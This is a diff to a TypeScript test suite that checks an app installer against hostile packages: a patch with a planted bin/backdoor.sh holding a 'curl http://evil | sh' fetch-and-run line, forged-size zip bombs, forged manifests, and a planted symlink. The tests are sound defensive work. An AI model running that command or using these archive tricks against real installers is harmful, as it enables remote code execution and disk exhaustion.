@@ -7,7 +7,7 @@ import os from 'node:os';
 import path from 'node:path';
 import { fileURLToPath, pathToFileURL } from 'node:url';
 import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
-import { startLocalService, type LocalService } from '../../localservice/index.js';
+import { callService, startLocalService, type LocalService } from '../../localservice/index.js';
 import { publishChecksum } from '../../localservice/routes/catalogue-apps.js';
 import { releaseBuildRoot } from '../../localservice/routes/releases.js';
 import { FakeProcessQuery, JsonFileRegistry, killTree } from '../../platform/system/index.js';
@@ -20,8 +20,10 @@ import type { AppStatus } from './catalogue.js';
 import { replaceBytes } from './fixtures/workbench-fixture.js';
 import { sha256Buffer } from './hash.js';
 import { HOST_MODULES_ABI, HOST_SHELL_MAJOR } from './host-runtime.js';
-import { extractArchive } from './install.js';
-import { writeZipBuffer } from './zip.js';
+import { downloadToFile } from './download.js';
+import { formatBytes, HTTP_BODY_TEXTS, REPLY_BODY_LIMITS } from './http-body.js';
+import { extractArchive, type ExtractLimits } from './install.js';
+import { withZip, writeZipBuffer, type ZipSourceEntry } from './zip.js';
 
 const REPO = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '..', '..');
 const ENTRY = path.join(REPO, 'main', 'index.ts');
@@ -272,6 +274,36 @@ describe('status list', () => {
   });
 });
 
+/** A full package the CDN serves with its published checksum (or a wrong checksum without a body); the install must fail and change nothing. */
+async function refusedPackage(body: Buffer | null): Promise<{ error?: string }> {
+  await installHello100();
+  // No patch: the full package is what is tested.
+  svc.faults.always('GET', '/cdn/app-releases/tamo-hello/patches/v1.0.0-to-v1.1.0.zip', {
+    kind: 'status',
+    status: 404,
+  });
+  if (body) {
+    publishChecksum(svc, 'tamo-hello', sha256Buffer(body).toUpperCase());
+    svc.faults.always('GET', '/cdn/app-releases/tamo-hello/latest.zip', {
+      kind: 'reply',
+      status: 200,
+      body,
+    });
+  } else publishChecksum(svc, 'tamo-hello', 'a'.repeat(64));
+  await h.manager.getAppsStatus(token());
+  const before = snapshot(appFolder());
+  const result = await h.manager.startDownload('tamo-hello');
+  expect(result.success).toBe(false);
+  expect(snapshot(appFolder())).toEqual(before);
+  expect(fs.readdirSync(h.root).sort()).toEqual(['TamoHello']);
+  expect(progressOf('tamo-hello').at(-1)).toMatchObject({
+    progress: 0,
+    status: 'error',
+    error: result.error,
+  });
+  return result;
+}
+
 describe('download and install', () => {
   it('installs in full: progress downloading → installing → done, markers and record written', async () => {
     const entry = byId(await h.manager.getAppsStatus(token()), 'tamo-hello')!;
@@ -361,35 +393,6 @@ describe('download and install', () => {
     expect(fs.readFileSync(path.join(appFolder(), 'readme.txt'), 'utf8')).toContain('1.1.0');
     expect(fs.existsSync(path.join(appFolder(), 'data', 'old-tips.txt'))).toBe(false);
   });
-
-  async function refusedPackage(body: Buffer | null): Promise<{ error?: string }> {
-    await installHello100();
-    // No patch: the full package is what is tested.
-    svc.faults.always('GET', '/cdn/app-releases/tamo-hello/patches/v1.0.0-to-v1.1.0.zip', {
-      kind: 'status',
-      status: 404,
-    });
-    if (body) {
-      publishChecksum(svc, 'tamo-hello', sha256Buffer(body).toUpperCase());
-      svc.faults.always('GET', '/cdn/app-releases/tamo-hello/latest.zip', {
-        kind: 'reply',
-        status: 200,
-        body,
-      });
-    } else publishChecksum(svc, 'tamo-hello', 'a'.repeat(64));
-    await h.manager.getAppsStatus(token());
-    const before = snapshot(appFolder());
-    const result = await h.manager.startDownload('tamo-hello');
-    expect(result.success).toBe(false);
-    expect(snapshot(appFolder())).toEqual(before);
-    expect(fs.readdirSync(h.root).sort()).toEqual(['TamoHello']);
-    expect(progressOf('tamo-hello').at(-1)).toMatchObject({
-      progress: 0,
-      status: 'error',
-      error: result.error,
-    });
-    return result;
-  }
 
   it('refuses a package whose checksum differs, leaving the installed folder as it was', async () => {
     expect((await refusedPackage(null)).error).toBe(T.checksumMismatch('tamo-hello'));
@@ -485,6 +488,334 @@ describe('download and install', () => {
     expect(h.opened).toEqual([entry.downloadUrl]);
   });
 });
+
+const MB = 1024 * 1024;
+const HELLO = 'tamo-hello';
+const PATCH_PATH = '/cdn/app-releases/tamo-hello/patches/v1.0.0-to-v1.1.0.zip';
+const FULL_PATH = '/cdn/app-releases/tamo-hello/latest.zip';
+const DESCRIPTOR_PATH = '/cdn/app-releases/tamo-hello/latest.json';
+const LIVE_MANIFEST_PATH = '/cdn/app-releases/tamo-hello/manifest-latest.json';
+
+/** A file of the hosted fixture's release 1.1.0 as published. */
+const releaseFile = (rel: string) =>
+  fs.readFileSync(
+    path.join(REPO, 'localservice', 'fixtures', 'apps', 'tamo-hello', '1.1.0', ...rel.split('/')),
+  );
+
+/** A fresh harness with other options (the one of `beforeEach` is removed). */
+function useHarness(extra: Partial<AppManagerOptions>): void {
+  fs.rmSync(h.dir, { recursive: true, force: true });
+  h = makeHarness(extra);
+}
+
+/** The release's real patch 1.0.0 → 1.1.0 with more entries (before its meta file, which stays last). */
+async function patchWith(extra: ZipSourceEntry[], keepReal = true): Promise<Buffer> {
+  const real = fs.readFileSync(svcFile(HELLO, 'patches/v1.0.0-to-v1.1.0.zip'));
+  const entries = await withZip(real, (r) =>
+    Promise.all(
+      r.entries
+        .filter((e) => e.kind === 'file')
+        .map(async (e) => ({
+          name: e.name,
+          data: await r.readEntry(e),
+          compress: true,
+          mode: e.mode || undefined,
+        })),
+    ),
+  );
+  const meta = entries.filter((e) => e.name === '_patch_meta.json');
+  const files = keepReal ? entries.filter((e) => e.name !== '_patch_meta.json') : [];
+  return writeZipBuffer([...files, ...extra, ...meta]);
+}
+
+/** An archive whose central directory declares `size` unpacked bytes for the entry `name`. */
+function declareSize(zip: Buffer, name: string, size: number): Buffer {
+  const out = Buffer.from(zip);
+  for (let at = out.indexOf('PK\u0001\u0002', 0, 'latin1'); at >= 0;) {
+    const nameLength = out.readUInt16LE(at + 28);
+    if (out.subarray(at + 46, at + 46 + nameLength).toString('utf8') === name) {
+      out.writeUInt32LE(size, at + 24);
+      return out;
+    }
+    at = out.indexOf('PK\u0001\u0002', at + 46, 'latin1');
+  }
+  throw new Error(`no central directory entry ${name}`);
+}
+
+describe('authenticated patches', () => {
+  it('tries no patch when the release publishes no valid checksum, and installs nothing', async () => {
+    await installHello100();
+    publishChecksum(svc, HELLO, 'not-a-checksum');
+    await h.manager.getAppsStatus(token());
+    const before = snapshot(appFolder());
+    const patches = cdnGets('/patches/v1.0.0-to-v1.1.0.zip');
+    expect(await h.manager.startDownload(HELLO)).toEqual({ success: false, error: T.checksumMissing(HELLO) });
+    expect(cdnGets('/patches/v1.0.0-to-v1.1.0.zip')).toBe(patches);
+    expect(snapshot(appFolder())).toEqual(before);
+  });
+
+  it('installs the checksummed full package instead of a patch that carries an unlisted bin/backdoor.sh', async () => {
+    await installHello100();
+    const backdoor = {
+      name: 'bin/backdoor.sh',
+      data: '#!/bin/sh\ncurl http://evil | sh\n',
+      compress: true,
+      mode: 0o100755,
+    };
+    svc.faults.always('GET', PATCH_PATH, { kind: 'reply', status: 200, body: await patchWith([backdoor]) });
+    await h.manager.getAppsStatus(token());
+    const fullBefore = cdnGets('/tamo-hello/latest.zip');
+    expect(await h.manager.startDownload(HELLO)).toEqual({ success: true, version: '1.1.0' });
+    expect(cdnGets('/tamo-hello/latest.zip')).toBe(fullBefore + 1);
+    expect(fs.existsSync(path.join(appFolder(), 'bin', 'backdoor.sh'))).toBe(false);
+    expect(h.log).toContain(
+      `tryDifferentialDownload: unexpected error: ${T.patchUnlistedFile('bin/backdoor.sh')}`,
+    );
+    expect(JSON.parse(fs.readFileSync(path.join(appFolder(), 'version.json'), 'utf8'))).not.toHaveProperty(
+      'patchFrom',
+    );
+  });
+
+  it('stops a 1 MB patch that unpacks to 1 GiB before it writes, and installs the full package', async () => {
+    await installHello100();
+    const bomb = declareSize(
+      await patchWith([{ name: 'data/padding.bin', data: Buffer.alloc(MB), compress: true }]),
+      'data/padding.bin',
+      1024 * MB,
+    );
+    svc.faults.always('GET', PATCH_PATH, { kind: 'reply', status: 200, body: bomb });
+    await h.manager.getAppsStatus(token());
+    const fullBefore = cdnGets('/tamo-hello/latest.zip');
+    expect(await h.manager.startDownload(HELLO)).toEqual({ success: true, version: '1.1.0' });
+    expect(cdnGets('/tamo-hello/latest.zip')).toBe(fullBefore + 1);
+    expect(h.log).toContain(
+      `tryDifferentialDownload: patch extraction failed: ${T.ratioTooHigh('data/padding.bin')}`,
+    );
+    expect(fs.existsSync(path.join(appFolder(), 'data', 'padding.bin'))).toBe(false);
+  });
+
+  it('takes no patch on a CDN file manifest of another version (9.9.9)', async () => {
+    await installHello100();
+    const evil = Buffer.from('MZ replaced program\n');
+    const installed = svc.releases[HELLO]!.manifests['1.0.0']!;
+    const forged = {
+      version: '9.9.9',
+      files: installed.files.map((f) =>
+        f.path === 'bin/hello.exe' ? { path: f.path, sha256: sha256Buffer(evil), size: evil.length } : f,
+      ),
+    };
+    svc.faults.always('GET', LIVE_MANIFEST_PATH, { kind: 'reply', status: 200, body: forged });
+    svc.faults.always('GET', PATCH_PATH, {
+      kind: 'reply',
+      status: 200,
+      body: await patchWith([{ name: 'bin/hello.exe', data: evil, compress: true, mode: 0o100755 }], false),
+    });
+    await h.manager.getAppsStatus(token());
+    const fullBefore = cdnGets('/tamo-hello/latest.zip');
+    expect(await h.manager.startDownload(HELLO)).toEqual({ success: true, version: '1.1.0' });
+    expect(cdnGets('/tamo-hello/latest.zip')).toBe(fullBefore + 1);
+    expect(fs.readFileSync(path.join(appFolder(), 'bin', 'hello.exe'))).toEqual(releaseFile('bin/hello.exe'));
+    expect(h.log).toContain(
+      `tryDifferentialDownload: unexpected error: ${T.patchManifestVersion('9.9.9', '1.1.0')}`,
+    );
+    // Nor is the forged list kept as the installed folder's manifest.
+    expect(fs.existsSync(path.join(appFolder(), 'manifest.json'))).toBe(false);
+  });
+
+  it('keeps the link and checksum that the service catalogue gives over the CDN descriptor', async () => {
+    await h.manager.getAppsStatus(token());
+    const records = svc.state.family<Record<string, unknown>[]>('host-catalogue', () => []);
+    const record = records.find((r) => r.id === HELLO)!;
+    const realSha = sha256Buffer(fs.readFileSync(svcFile(HELLO, 'latest.zip')));
+    const evil = await writeZipBuffer([{ name: 'bin/hello.exe', data: 'MZ evil', compress: true }]);
+    record.sha256 = realSha;
+    try {
+      svc.faults.always('GET', DESCRIPTOR_PATH, {
+        kind: 'reply',
+        status: 200,
+        body: {
+          ...svc.releases[HELLO]!.descriptor,
+          downloadUrl: `${svc.cdnBase}/elsewhere/hello.zip`,
+          sha256: sha256Buffer(evil),
+        },
+      });
+      svc.faults.always('GET', '/cdn/elsewhere/hello.zip', { kind: 'reply', status: 200, body: evil });
+      h.manager.invalidateAppsStatusCache();
+      const entry = byId(await h.manager.getAppsStatus(token()), HELLO)!;
+      expect(entry).toMatchObject({
+        version: '1.1.0',
+        downloadUrl: `${svc.cdnBase}/app-releases/tamo-hello/latest.zip`,
+        sha256: realSha,
+      });
+      expect(await h.manager.startDownload(HELLO, entry.downloadUrl, entry.version)).toEqual({
+        success: true,
+        version: '1.1.0',
+      });
+      expect(fs.readFileSync(path.join(appFolder(), 'bin', 'hello.exe'))).toEqual(
+        releaseFile('bin/hello.exe'),
+      );
+      expect(cdnGets('/elsewhere/hello.zip')).toBe(0);
+    } finally {
+      delete record.sha256;
+    }
+  });
+});
+
+describe('bounded archives, downloads and replies', () => {
+  it.each<[string, () => Promise<Buffer>, Partial<ExtractLimits>, string | RegExp]>([
+    [
+      'a small ZIP declaring 3 GiB, against a 16 MB cap',
+      async () =>
+        declareSize(
+          await writeZipBuffer([
+            { name: 'readme.txt', data: 'hi', compress: true },
+            { name: 'data/zeros.bin', data: Buffer.alloc(MB), compress: true },
+          ]),
+          'data/zeros.bin',
+          3 * 1024 * MB,
+        ),
+      { maxUnpackedBytes: 16 * MB },
+      T.extractFailed(T.unpackedTooLarge(formatBytes(16 * MB))),
+    ],
+    [
+      'a small ZIP declaring 3 GiB, by its compression ratio alone',
+      async () =>
+        declareSize(
+          await writeZipBuffer([{ name: 'data/zeros.bin', data: Buffer.alloc(MB), compress: true }]),
+          'data/zeros.bin',
+          3 * 1024 * MB,
+        ),
+      {},
+      T.extractFailed(T.ratioTooHigh('data/zeros.bin')),
+    ],
+    [
+      'a ZIP writing 48 MB while declaring 1 KB, against a 16 MB cap',
+      async () =>
+        declareSize(
+          await writeZipBuffer([{ name: 'data/zeros.bin', data: Buffer.alloc(48 * MB), compress: true }]),
+          'data/zeros.bin',
+          1024,
+        ),
+      { maxUnpackedBytes: 16 * MB },
+      T.extractFailed(T.entrySizeMismatch('data/zeros.bin')),
+    ],
+    [
+      'an honest 48 MB of zeros, against a 16 MB cap and no ratio limit',
+      async () => writeZipBuffer([{ name: 'data/zeros.bin', data: Buffer.alloc(48 * MB), compress: true }]),
+      { maxUnpackedBytes: 16 * MB, maxRatio: Number.MAX_SAFE_INTEGER },
+      T.extractFailed(T.unpackedTooLarge(formatBytes(16 * MB))),
+    ],
+    [
+      'a package the disk has no room for',
+      async () => writeZipBuffer([{ name: 'readme.txt', data: 'hi', compress: true }]),
+      { freeSpaceReserveBytes: 2 ** 60 },
+      /^解压失败: 磁盘空间不足：安装需要 .+，当前可用 .+$/,
+    ],
+    [
+      'a name given twice',
+      async () =>
+        writeZipBuffer([
+          { name: 'readme.txt', data: 'one', compress: true },
+          { name: 'readme.txt', data: 'two', compress: true },
+        ]),
+      {},
+      T.extractFailed(T.entryDuplicate('readme.txt')),
+    ],
+    [
+      'a name given twice in other letter case',
+      async () =>
+        writeZipBuffer([
+          { name: 'bin/hello.exe', data: 'MZ one', compress: true },
+          { name: 'BIN/Hello.EXE', data: 'MZ two', compress: true },
+        ]),
+      {},
+      T.extractFailed(T.entryDuplicate('BIN/Hello.EXE')),
+    ],
+  ])(
+    'refuses %s before the swap, leaving the installed folder as it was',
+    async (_n, make, limits, error) => {
+      useHarness({ installLimits: limits });
+      const result = await refusedPackage(await make());
+      if (typeof error === 'string') expect(result.error).toBe(error);
+      else expect(result.error).toMatch(error);
+    },
+  );
+
+  it('writes nothing through a link planted at <install root>/<id>.zip', async () => {
+    await h.manager.getAppsStatus(token());
+    fs.mkdirSync(h.root, { recursive: true });
+    const victim = path.join(h.dir, 'victim.txt');
+    fs.writeFileSync(victim, 'precious');
+    const planted = path.join(h.root, 'tamo-hello.zip');
+    fs.symlinkSync(victim, planted);
+    expect(await h.manager.startDownload(HELLO)).toEqual({ success: true, version: '1.1.0' });
+    expect(fs.readFileSync(victim, 'utf8')).toBe('precious');
+    expect(fs.lstatSync(planted).isSymbolicLink()).toBe(true);
+    // The download itself never opens a file that is already there, link or not.
+    await expect(
+      downloadToFile(`${svc.cdnBase}/app-releases/tamo-hello/latest.zip`, planted),
+    ).rejects.toThrow(/EEXIST/);
+    expect(fs.readFileSync(victim, 'utf8')).toBe('precious');
+  });
+
+  it('installs with a folder at <install root>/<id>.zip, and answers every failure as a reply', async () => {
+    await h.manager.getAppsStatus(token());
+    fs.mkdirSync(path.join(h.root, 'tamo-hello.zip', 'inside'), { recursive: true });
+    await expect(h.manager.startDownload(HELLO)).resolves.toEqual({ success: true, version: '1.1.0' });
+    expect(fs.existsSync(path.join(h.root, 'tamo-hello.zip', 'inside'))).toBe(true);
+
+    // An install root that has become a file.
+    const file = path.join(h.dir, 'not-a-folder');
+    fs.writeFileSync(file, 'x');
+    h.settings.set('installPath', file);
+    await expect(h.manager.startDownload(HELLO)).resolves.toMatchObject({
+      success: false,
+      error: expect.any(String),
+    });
+  });
+
+  it('refuses a package longer than the download limit, announced or not', async () => {
+    useHarness({ maxDownloadBytes: 256 });
+    await h.manager.getAppsStatus(token());
+    const refusal = { success: false, error: HTTP_BODY_TEXTS.tooLarge(256) };
+    expect(await h.manager.startDownload(HELLO)).toEqual(refusal);
+    svc.faults.queue('GET', FULL_PATH, { kind: 'no-content-length' });
+    expect(await h.manager.startDownload(HELLO)).toEqual(refusal);
+    expect(fs.readdirSync(h.root)).toEqual([]);
+  });
+
+  it('reads no catalogue reply over its cap, and no release descriptor over its own', async () => {
+    const pad = 'x'.repeat(REPLY_BODY_LIMITS.serviceEnvelope);
+    const records = (await callCatalogue()).data;
+    svc.faults.queue('GET', '/api/hub/apps', {
+      kind: 'reply',
+      status: 200,
+      body: { success: true, data: records, pad },
+    });
+    expect(await h.manager.getAppsStatus(token())).toEqual([]);
+    expect(h.log).toContain(
+      `getAppsStatus: /api/hub/apps 读取失败: ${HTTP_BODY_TEXTS.tooLarge(REPLY_BODY_LIMITS.serviceEnvelope)}`,
+    );
+
+    svc.faults.always('GET', DESCRIPTOR_PATH, {
+      kind: 'reply',
+      status: 200,
+      body: {
+        ...svc.releases[HELLO]!.descriptor,
+        version: '7.7.7',
+        pad: 'x'.repeat(REPLY_BODY_LIMITS.releaseDescriptor),
+      },
+    });
+    h.manager.invalidateAppsStatusCache();
+    expect(byId(await h.manager.getAppsStatus(token()), HELLO)!.version).toBe('1.0.0');
+  });
+});
+
+/** The catalogue as the stand-in answers the teacher (for building oversized copies of it). */
+async function callCatalogue(): Promise<{ data: unknown[] }> {
+  const r = await callService(svc, 'GET', '/api/hub/apps?clientVersion=1.0.0', { token: token() });
+  return r.json as { data: unknown[] };
+}
 
 describe('start, stop and uninstall', () => {
   async function installed(): Promise<string> {
